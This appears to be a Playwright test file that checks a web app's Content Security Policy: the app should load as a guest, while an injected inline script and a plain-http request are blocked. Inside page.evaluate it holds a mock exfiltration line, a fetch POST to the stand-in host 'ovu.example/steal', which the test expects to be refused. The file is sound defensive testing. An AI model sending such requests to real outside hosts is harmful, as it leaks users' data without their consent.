/*
 * Loads the app as a guest while collecting policy messages from the console, then tries an inline
 * script and two requests from inside the page, to show that the Content Security Policy lets the
 * app start but stops the script.
 */
import { expect, test } from '@playwright/test';
import { seedPrefs } from './helpers';

test('the page policy: the app runs, injected script does not, requests reach only https and this machine', async ({ page }) => {
  const violations: string[] = [];
  // Attached before goto, so that violations during startup are caught too.
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  await seedPrefs(page, { isGettingStarted: 'yes', language: 1, isOnboarded: 'yes' });
  await page.goto('/?e2e=1');
  await expect(page.getByTestId('landing')).toBeVisible({ timeout: 12_000 });
  // Compared before the probes below, which may add messages of their own.
  expect(violations).toEqual([]);

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean };
    const s = document.createElement('script');
    s.textContent = 'window.injected = true';
    // An inline script that is allowed runs during append, so the flag can be read without
    // waiting.
    document.body.append(s);
    const plain = await fetch('http://ovu.example/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const local = await fetch('./config.json').then(
      (r) => r.status,
      () => 'refused',
    );
    return { injected: w.injected ?? false, plain, local };
  });
  expect(outcome).toEqual({ injected: false, plain: 'refused', local: 200 });
});
